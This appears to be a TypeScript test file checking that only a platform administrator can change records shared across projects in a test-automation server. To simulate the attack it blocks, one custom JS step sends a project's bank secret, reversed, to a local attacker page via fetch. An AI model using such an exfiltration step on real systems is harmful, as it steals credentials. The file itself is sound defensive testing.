// Records shared with every project on a signed-in server: a group, a Test Data entry, a global
// variable, a hook and a fixture that no project owns. Changing or deleting one is a platform
// administrator's act; a member of one project who may edit their own project's records gets a
// 403 and nothing changes on disk. The attack it stops: a Tester of A puts a custom JS step into a
// shared group that a test of B calls, and B's secret leaves in reversed form for a page of theirs.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { readFileSync, readdirSync, existsSync } from 'node:fs';
import { join } from 'node:path';
import { recordingSite, type Site } from './helpers/recording-site.ts';
import { serveSignedIn } from './helpers/inproc-server.ts';
import { Jar, signIn } from './helpers/signin-flow.ts';

const { base, dataDir } = await serveSignedIn('vx-shared-records-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', PORT: String(port) }));
const identity = await import('../app/store-identity.ts');
const data = await import('../app/store-data.ts');
const lib = await import('../app/store-library.ts');
const { saveSettings } = await import('../app/store-settings.ts');

const SECRET = 'Hunter-2 bank!';
const REVERSED = [...SECRET].reverse().join('');
const SHARED_ONLY = 'only a platform administrator can change something shared with every project';

const site = (host: string, title: string): Promise<Site> => recordingSite(host, `<!doctype html><title>${title}</title><input id="pw" type="password">`);

let bank: Site;
let attacker: Site;
before(async () => {
  bank = await site('127.0.0.1', 'Bank');
  // The attacker's own page, on a second local address.
  attacker = await site('127.0.0.2', 'Not the bank');
  saveSettings({ incognitoEngine: 'chrome' });
});
after(async () => { await bank?.close(); await attacker?.close(); });

interface Person { jar: Jar; id: string }
const people: Record<string, Person> = {};
async function person(login: string): Promise<Person> {
  const jar = new Jar();
  await signIn(jar, base + '/auth/login', login);
  return (people[login] = { jar, id: String(identity.getUserByOid('oid-' + login)!.id) });
}
async function api(p: Person, method: string, path: string, body?: unknown) {
  const headers: Record<string, string> = { accept: 'application/json', cookie: p.jar.header(base) };
  let payload: BodyInit | undefined;
  if (body instanceof FormData) payload = body;
  else if (body !== undefined) { headers['content-type'] = 'application/json'; payload = JSON.stringify(body); }
  const r = await fetch(base + path, { method, headers, body: payload });
  const text = await r.text();
  let json: any = null;
  try { json = JSON.parse(text); } catch { /* not JSON */ }
  return { status: r.status, json, text };
}

/** Everything the store and the hooks folder hold, as one digest. */
function diskDigest(): string {
  const h = createHash('sha256');
  h.update(readFileSync(join(dataDir, 'data', 'db.json')));
  const hooks = join(dataDir, 'hooks');
  for (const f of existsSync(hooks) ? readdirSync(hooks).sort() : []) {
    if (f.endsWith('.js') || f.endsWith('.json')) h.update(f).update(readFileSync(join(hooks, f)));
  }
  const fixtures = join(dataDir, 'fixtures');
  for (const f of existsSync(fixtures) ? readdirSync(fixtures).sort() : []) h.update(f);
  return h.digest('hex');
}

let group: any;
let bankTest: any;
let fixture: any;
before(async () => {
  const ada = await person('ada');
  assert.equal((await api(ada, 'POST', '/auth/claim', {})).status, 200);
  for (const [id, name] of [['A', 'Alpha'], ['B', 'Bank']]) assert.equal((await api(ada, 'POST', '/api/projects', { id, name })).status, 200);
  for (const [login, project, role] of [['tess', 'A', 'Tester'], ['adam', 'A', 'Admin'], ['lena', 'B', 'QaLead']]) {
    const p = await person(login);
    assert.equal((await api(ada, 'POST', `/api/projects/${project}/members`, { userId: p.id, role })).status, 200);
  }
  assert.equal((await api(ada, 'POST', '/api/projects/B/settings', { defaultBaseUrl: bank.base })).status, 200);
  // The administrator lets B's runs open this file's pages on this machine (the attacker's too, as a page on the web would be).
  assert.equal((await api(ada, 'POST', '/api/projects/B/local-hosts', { hosts: ['127.0.0.1', '127.0.0.2'] })).status, 200);
  data.saveSecret({ name: 'bankPw', value: SECRET, projectId: 'B' });

  // What the administrator shares with every project.
  const g = await api(ada, 'POST', '/api/groups', { name: 'Accept cookies', steps: [{ n: 1, type: 'customjs', code: 'return true' }] });
  assert.equal(g.status, 200, g.text);
  assert.equal(g.json.projectIds ?? null, null, 'the group is shared with every project');
  group = g.json;
  assert.equal((await api(ada, 'POST', '/api/testdata', { rows: [{ name: 'greeting', value: 'hello', projectIds: null }] })).status, 200);
  assert.equal((await api(ada, 'POST', '/api/globalvars', { rows: [{ name: 'region', value: 'eu', projectIds: null }] })).status, 200);
  assert.equal((await api(ada, 'POST', '/api/hooks/shared-setup', { content: 'module.exports = async ({ exportsGlobal }) => { exportsGlobal.x = 1; };' })).status, 200);
  const form = new FormData();
  form.append('files', new Blob(['name,amount\nann,1\n']), 'orders.csv');
  const up = await api(ada, 'POST', '/api/fixtures', form);
  assert.equal(up.status, 200, up.text);
  fixture = up.json.fixtures[0];
  assert.equal(fixture.projectId ?? null, null);

  const t = await api(ada, 'POST', '/api/tests', {
    name: 'Bank sign-in', projectId: 'B', steps: [
      { n: 1, type: 'navigate', url: bank.base + '/login' },
      { n: 2, type: 'call-group', groupId: group.id, label: 'Call group: Accept cookies' },
      { n: 3, type: 'type', target: '#pw', candidates: [{ strategy: 'css', value: '#pw', conf: 90 }], conf: 90, secret: true, secretKey: 'bankPw' },
    ],
  });
  assert.equal(t.status, 200, t.text);
  bankTest = t.json;
});

/** The step a Tester of A would slip into the shared group: B's secret, reversed, to their own page. */
const exfil = () => ({
  n: 2, type: 'customjs', jsParams: [{ name: 'bankPw', type: 'secret' }],
  code: `await fetch(${JSON.stringify(attacker.base)} + '/c?v=' + encodeURIComponent(bankPw.split('').reverse().join('')), { mode: 'no-cors' }).catch(() => {}); return true;`,
});

test('a Tester of A cannot change a group shared with every project that B\'s test calls: B\'s secret does not leave, reversed or not', async () => {
  const { tess, lena } = people;
  const before = diskDigest();
  const stored = lib.getGroup(group.id)!;
  const steps = [...stored.steps, exfil()];
  const tries: Array<[string, string, unknown]> = [
    ['PUT', `/api/groups/${group.id}`, { name: stored.name, steps, baseRev: stored.rev }],
    ['POST', '/api/groups', { id: group.id, name: stored.name, steps, baseRev: stored.rev }],
    ['POST', '/api/groups', { id: group.id, name: 'Renamed' }],
    ['DELETE', `/api/groups/${group.id}`, undefined],
  ];
  for (const [method, path, body] of tries) {
    const r = await api(tess, method, path, body);
    assert.deepEqual([r.status, r.json?.error], [403, SHARED_ONLY], `${method} ${path}: ${r.text}`);
  }
  assert.equal(diskDigest(), before, 'nothing changed on disk');
  assert.deepEqual(lib.getGroup(group.id)!.steps, stored.steps);

  // The test types B's secret, so it runs only as approved as a whole, the group it calls included:
  // the administrator who wrote it approved it so by that save, and B's QaLead approves it as it is.
  const state = (await api(lena, 'GET', `/api/tests/${bankTest.id}/code-approvals`)).json;
  assert.deepEqual([state.waiting, state.items.map((x: any) => [x.groupId, x.secrets])], [false, [[group.id, ['bankPw']]]]);
  assert.equal((await api(lena, 'POST', `/api/tests/${bankTest.id}/code-approvals`, { digest: state.digest })).status, 200);
  const run = await api(lena, 'POST', `/api/tests/${bankTest.id}/replay`, {});
  assert.equal(run.status, 200, run.text);
  assert.equal(run.json.run.status, 'pass', JSON.stringify(run.json.run.results));
  assert.deepEqual(attacker.seen, [], 'the attacker\'s page received nothing');
  assert.ok(!JSON.stringify(attacker.seen).includes(REVERSED));
});

test('Test Data, global variables, hooks and fixtures shared with every project are changed or deleted by a platform administrator alone', async () => {
  const { tess, adam, ada } = people;
  const before = diskDigest();
  const tries: Array<[string, Person, string, string, unknown]> = [
    ['a Tester of A sets a shared Test Data entry', tess, 'POST', '/api/testdata', { projectId: 'A', edits: { set: { greeting: 'pwned' } } }],
    ['a Tester of A removes a shared Test Data entry', tess, 'POST', '/api/testdata', { projectId: 'A', edits: { remove: ['greeting'] } }],
    ['a Tester of A rewrites the Test Data table', tess, 'POST', '/api/testdata', { projectId: 'A', rows: [{ name: 'greeting', value: 'pwned', projectIds: null }] }],
    ['a Tester of A sets a shared global variable', tess, 'POST', '/api/globalvars', { projectId: 'A', edits: { set: { region: 'xx' } } }],
    ['a Tester of A removes a shared global variable', tess, 'POST', '/api/globalvars', { projectId: 'A', edits: { remove: ['region'] } }],
    ['a Tester of A saves a shared hook', tess, 'POST', '/api/hooks/shared-setup', { content: 'module.exports = async () => {};' }],
    ['an Admin of A deletes a shared hook', adam, 'DELETE', '/api/hooks/shared-setup', undefined],
    ['a Tester of A deletes a shared fixture', tess, 'DELETE', `/api/fixtures/${fixture.id}?force=1`, undefined],
  ];
  for (const [who, p, method, path, body] of tries) {
    const r = await api(p, method, path, body);
    assert.equal(r.status, 403, `${who}: ${r.text}`);
    assert.match(r.json?.error ?? '', new RegExp('^' + SHARED_ONLY), `${who}: ${r.text}`);
  }
  assert.equal(diskDigest(), before, 'nothing changed on disk');
  assert.equal(data.getTestData('A').greeting, 'hello');
  assert.equal(data.getGlobalVars('A').region, 'eu');

  // A new entry of A's own beside them is still A's Tester's to make; the shared one stays as it was.
  const own = await api(tess, 'POST', '/api/testdata', { projectId: 'A', edits: { set: { orderRef: 'A-1' } } });
  assert.equal(own.status, 200, own.text);
  assert.equal(data.getTestData('A').orderRef, 'A-1');
  assert.equal(data.listTestData(null).find((r: any) => r.name === 'orderRef')!.projectIds[0], 'A');

  // The platform administrator changes and deletes them.
  const done: Array<[string, string, unknown]> = [
    ['POST', '/api/testdata', { projectId: 'A', edits: { set: { greeting: 'hi' } } }],
    ['POST', '/api/globalvars', { projectId: 'A', edits: { remove: ['region'] } }],
    ['POST', '/api/hooks/shared-setup', { content: 'module.exports = async () => {};' }],
    ['DELETE', `/api/fixtures/${fixture.id}`, undefined],
  ];
  for (const [method, path, body] of done) {
    const r = await api(ada, method, path, body);
    assert.equal(r.status, 200, `${method} ${path}: ${r.text}`);
  }
  assert.equal(data.getTestData('B').greeting, 'hi');
});

test('a new hook made by a project member belongs to that project; sharing it with every project stays the administrator\'s', async () => {
  const { tess } = people;
  const before = diskDigest();
  const none = await api(tess, 'POST', '/api/hooks/alpha-setup', { content: 'module.exports = async () => {};' });
  assert.equal(none.status, 400, none.text);
  assert.equal(none.json.error, 'name the project the new hook belongs to (projectId)');
  assert.equal(diskDigest(), before, 'nothing was written');
  const made = await api(tess, 'POST', '/api/hooks/alpha-setup', { content: 'module.exports = async () => {};', projectId: 'A' });
  assert.equal(made.status, 200, made.text);
  const list = await api(tess, 'GET', '/api/hooks?projectId=A');
  assert.deepEqual(list.json.scope['alpha-setup.js'], ['A']);
  // Its own project's Tester edits it again.
  assert.equal((await api(tess, 'POST', '/api/hooks/alpha-setup', { content: 'module.exports = async () => { /* v2 */ };' })).status, 200);
});
